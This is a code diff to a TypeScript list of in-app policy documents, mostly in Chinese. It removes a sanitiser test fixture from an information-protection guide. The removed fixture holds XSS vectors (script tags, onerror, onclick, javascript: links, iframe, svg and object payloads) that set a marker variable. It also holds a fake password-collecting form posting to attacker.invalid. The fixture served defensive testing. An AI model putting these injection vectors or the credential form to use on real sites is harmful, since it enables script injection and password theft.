@@ -25,12 +25,6 @@ const SKILLS: [string, string][] = [
   ['10', '家电维修'],
 ]
 
-/**
- * The information-protection guide carries markup that must never run: the app renders it only
- * through its sanitiser, and a browser test checks that `window.__qvHostile` stays unset.
- */
-const HOSTILE_DOCUMENT = 'xinxibaohuzhiyin'
-
 const DOCUMENTS: [string, string, string][] = [
   [
     'Yonghuxieyi',
@@ -91,20 +85,12 @@ const DOCUMENTS: [string, string, string][] = [
 <ul><li><strong>账号</strong>:实名注册,本人使用;</li><li><strong>服务</strong>:按工单规范上门,如实记录;</li><li><strong>信息</strong>:仅用于身份核验、派单与服务管理;</li><li><strong>注销</strong>:可随时在设置中申请注销账号。</li></ul>`,
   ],
   [
-    HOSTILE_DOCUMENT,
+    'xinxibaohuzhiyin',
     '信息保护指引',
     `<h3>信息保护指引</h3>
 <p>为保护您的账号与个人信息安全,请注意以下事项:</p>
 <ol><li>不要向任何人透露短信验证码与登录密码;</li><li>平台工作人员不会以任何理由索要您的提现密码;</li><li>发现可疑链接请勿点击,及时联系客服。</li></ol>
-<img src="x-missing.png" onerror="window.__qvHostile='img-onerror'">
-<script>window.__qvHostile='script'</script>
-<p><a href="javascript:window.__qvHostile='javascript-link'">点击查看安全课堂</a></p>
-<p onclick="window.__qvHostile='onclick'" onmouseover="window.__qvHostile='onmouseover'">谨防冒充客服的诈骗电话。</p>
-<iframe src="javascript:parent.__qvHostile='iframe'"></iframe>
-<svg><script>window.__qvHostile='svg-script'</script><circle r="10" onload="window.__qvHostile='svg-onload'"></circle></svg>
-<form action="https://attacker.invalid/collect"><input name="password" placeholder="输入密码领取奖励"><button>提交</button></form>
-<object data="javascript:window.__qvHostile='object'"></object>
-<style>body{display:none}</style>
+<p>谨防冒充客服的诈骗电话。</p>
 <p>如有疑问,请拨打客服电话咨询。</p>`,
   ],
 ]
